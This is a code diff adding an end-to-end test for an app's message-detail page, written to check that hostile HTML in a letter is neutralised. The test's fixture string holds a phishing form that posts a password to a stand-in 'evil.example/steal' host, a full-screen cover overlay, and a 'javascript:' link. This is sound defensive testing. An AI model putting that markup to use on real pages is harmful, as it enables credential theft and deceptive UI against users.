@@ -1,7 +1,16 @@
 import type { Page } from "playwright-core";
 import { describe, expect, it } from "vitest";
 import { DemoAccounts } from "../demo/seed";
-import { demoApi, resetDemo, sendFromHost, serveDemoApp, signedInPhone, snap } from "./support";
+import {
+  demoApi,
+  demoControl,
+  pushRoute,
+  resetDemo,
+  sendFromHost,
+  serveDemoApp,
+  signedInPhone,
+  snap,
+} from "./support";
 
 serveDemoApp();
 
@@ -187,6 +196,61 @@ describe("message centre", () => {
     await finance.getByRole("button", { name: "返回" }).click();
     await expect.poll(() => finance.count()).toBe(0);
     await detail.getByRole("heading", { name: "分润到账提醒" }).waitFor();
+    await context.close();
+  });
+
+  it("keeps a hostile letter body inside its page: links open in the app's web page, no form, no cover", async () => {
+    const { context, page } = await signedInPhone(DemoAccounts.plain);
+    const body =
+      '<p>尊敬的合伙人</p><div style="position:fixed;inset:0;z-index:99999;background:#c00">盖住全屏</div>' +
+      '<form action="https://evil.example/steal" method="post"><label>密码</label><input type="password" name="p"><button>提交</button></form>' +
+      '<p><a href="https://evil.example/away">离开</a> <a href="https://evil.example/new" target="_blank">新窗口</a> ' +
+      "<a href=\"javascript:location.href='https://evil.example/'\">脚本</a></p>";
+    await demoControl("fault", {
+      mode: "code",
+      code: 100000,
+      path: "mcenter/api/get/letter/detail",
+      data: {
+        mcenterLetterReadId: "X1",
+        letterReadTitle: "恶意信件",
+        createTime: "2024-06-18 09:30:00",
+        letterReadContent: body,
+        buttonAction: 10,
+        buttonLabel: "",
+        methodParam: "",
+      },
+    });
+    const appUrl = page.url();
+    await pushRoute(page, "/messageDetailPage", { messageId: "X1", messageType: 2 });
+    const detail = page.getByTestId("message-detail-page");
+    await detail.getByText("盖住全屏").waitFor();
+    expect(await detail.locator("form, input, button:has-text('提交'), [style*='fixed']").count()).toBe(0);
+    // Nothing lies over the title bar: the point at the back arrow belongs to the arrow.
+    const arrow = detail.getByRole("button", { name: "返回" });
+    const box = await arrow.boundingBox();
+    const hit = await page.evaluate(
+      ([x, y]) => document.elementFromPoint(x, y)?.closest("button")?.getAttribute("aria-label") ?? null,
+      [(box?.x ?? 0) + (box?.width ?? 0) / 2, (box?.y ?? 0) + (box?.height ?? 0) / 2] as const,
+    );
+    expect(hit).toBe("返回");
+    await page.waitForTimeout(400); // the page has slid in
+    await snap(page, "message-hostile-markup");
+
+    // A script link is refused where it is.
+    await detail.getByText("脚本").click();
+    await page.getByText("链接地址有误，无法打开").waitFor();
+    expect(page.url()).toBe(appUrl);
+    for (const name of ["离开", "新窗口"]) {
+      await detail.getByText(name).click();
+      const web = page.getByTestId("webview-page");
+      await web.getByRole("heading", { name }).waitFor();
+      expect(await web.locator("iframe").getAttribute("src")).toMatch(/^https:\/\/evil\.example\//);
+      expect(page.url()).toBe(appUrl);
+      expect(context.pages()).toHaveLength(1);
+      await web.getByRole("button", { name: "返回" }).click();
+      await expect.poll(() => web.count()).toBe(0);
+    }
+    await resetDemo();
     await context.close();
   });
 });
